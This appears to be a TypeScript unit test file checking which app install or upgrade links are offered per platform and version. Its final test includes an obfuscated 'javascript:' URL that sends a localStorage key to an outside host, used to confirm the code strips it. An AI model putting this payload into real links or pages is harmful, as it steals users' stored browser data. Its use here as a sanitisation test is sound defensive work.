import { Configuration } from '@core/config/configuration';
import { Environment } from '@core/config/environment';
import { PlatformName } from '@core/platform/platform.service';
import {
  getAllInstallLinks,
  getCompatibleInstallLinks,
  getCompatibleUpgradeLinks,
} from './install-links';

const PHONE_BROWSER: PlatformName[] = ['mobile', 'mobileweb', 'android'];
const ANDROID_APP: PlatformName[] = ['mobile', 'capacitor', 'android'];
const IOS_APP: PlatformName[] = ['mobile', 'capacitor', 'ios'];
const DESKTOP: PlatformName[] = ['desktop'];

describe('install links', () => {
  it.each<[string, PlatformName[], string | undefined, 'upgrade' | 'install' | undefined]>([
    ['a phone’s browser', PHONE_BROWSER, '1.8.5', 'install'],
    ['a phone’s browser', PHONE_BROWSER, '1.9.0', 'upgrade'],
    ['a phone’s browser', PHONE_BROWSER, 'next', 'upgrade'],
    ['a phone’s browser', PHONE_BROWSER, undefined, 'install'],
    ['the Android application', ANDROID_APP, '1.9.0', 'upgrade'],
    ['the Android application', ANDROID_APP, '1.8.5', undefined],
    ['the iOS application', IOS_APP, '1.9.0', undefined],
    ['a desktop', DESKTOP, '1.9.0', undefined],
  ])('on %s, minimum version %3$s, offer: %4$s', (_device, platforms, minVersion, offer) => {
    const config = Configuration.fromObject({
      properties: minVersion ? { 'brenthal.app.version.min': minVersion } : {},
    });
    const is = (platform: PlatformName) => platforms.includes(platform);
    const links = getAllInstallLinks(config, { defaultAppName: 'Brenthal' } as Environment);
    const upgrades = getCompatibleUpgradeLinks(links, config, '1.8.5', is);
    const found = upgrades ? 'upgrade' : getCompatibleInstallLinks(links, is) && 'install';
    expect(found).toBe(offer);
    if (upgrades) expect(upgrades[0].version).toBe(minVersion);
  });

  it('names the server’s application only when the server has one', () => {
    const environment = {
      defaultAppName: 'Ours',
      defaultAndroidInstallUrl: 'https://ours',
    } as Environment;
    const linkOf = (properties: Record<string, string>) =>
      getAllInstallLinks(Configuration.fromObject({ label: 'Theirs', properties }), environment)[0];
    expect(linkOf({})).toMatchObject({ name: 'Ours', url: 'https://ours' });
    expect(linkOf({ 'brenthal.android.install.url': 'https://theirs' })).toMatchObject({
      name: 'Theirs',
      url: 'https://theirs',
    });
    const script = ' java\nscript:fetch("https://theirs?" + localStorage.key)';
    expect(linkOf({ 'brenthal.android.install.url': script })).toMatchObject({ url: '' });
  });
});
